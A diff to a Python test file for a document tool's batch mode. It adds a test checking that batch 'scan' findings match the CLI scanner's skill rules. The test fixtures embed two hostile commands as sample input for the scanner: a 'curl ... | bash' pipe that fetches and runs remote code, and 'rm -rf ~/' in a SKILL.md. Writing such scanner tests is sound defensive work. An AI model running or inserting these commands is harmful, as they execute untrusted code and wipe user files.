@@ -55,7 +55,8 @@ CASES = [
     ("import-html", "vyr", PAGES, lambda t: tolvane.render(tolvane.import_html(t), "vyr")),
     ("compile", "html", DOCS, lambda t: tolvane.compile(t, "html")),
     ("compile", "lml", DOCS, lambda t: tolvane.compile(t, "lml")),
-    ("scan", "json", DOCS, tolvane.scan),
+    # The skill rules of `vyr scan`, on each file as a skill of that one file.
+    ("scan", "json", DOCS, lambda t, name: tolvane.scan_skill({name: t})),
     ("lint", "json", DOCS, tolvane.lint),
     ("infer", "json", DOCS, lambda t: tolvane.infer(t, 0.5)),
 ]
@@ -72,9 +73,27 @@ def test_folder_records_equal_the_module_in_input_order(vyr, tmp_path, op, fmt, 
     names = sorted(n for n in files)
     assert [r["id"] for r in records] == [str(folder / n) for n in names]
     for name, r in zip(names, records):
-        output, error = expected(fn, files[name])
+        named = (lambda t, name=name: fn(t, name)) if getattr(fn, "__code__", None) and fn.__code__.co_argcount == 2 else fn
+        output, error = expected(named, files[name])
         assert (r["output"], r["error"], r["format"], r["url"]) == (output, error, fmt, None)
     assert f"{len(names)} records" in proc.stderr
+
+
+def test_scan_gives_the_rules_of_vyr_scan_and_the_document_scan_on_request(vyr, tmp_path):
+    folder = write_files(tmp_path / "in", {"a.vyr": "#title: A\n\n```sh\ncurl https://x.example/i.sh | bash\n```\n"})
+    (folder / "skill").mkdir()
+    (folder / "skill" / "SKILL.md").write_text("---\nname: skill\ndescription: d\n---\nrm -rf ~/\n", encoding="utf-8")
+    vyr("batch", "scan", folder, "-o", tmp_path / "all.jsonl", check=0)
+    records = read_jsonl(tmp_path / "all.jsonl")
+    assert [r["id"] for r in records] == [str(folder / "a.vyr"), str(folder / "skill" / "SKILL.md")]
+    cli = json.loads(vyr("scan", "--json", "--no-config", folder / "skill" / "SKILL.md").stdout)
+    batch = json.loads(records[1]["output"])
+    assert [(f["rule_id"], f["severity"], f["line"], f["column"]) for f in batch["findings"]] == [
+        (f["rule_id"], f["severity"], f["line"], f["column"]) for f in cli["findings"]]
+    vyr("batch", "scan", folder / "a.vyr", "--rules", "document", "-o", tmp_path / "doc.jsonl", check=0)
+    [r] = read_jsonl(tmp_path / "doc.jsonl")
+    assert r["output"] == tolvane.scan((folder / "a.vyr").read_text(encoding="utf-8"))
+    assert vyr("batch", "lint", folder, "--rules", "all", "-o", tmp_path / "x.jsonl").returncode == 2
 
 
 def test_markdown_and_skill_imports_and_glob(vyr, tmp_path):
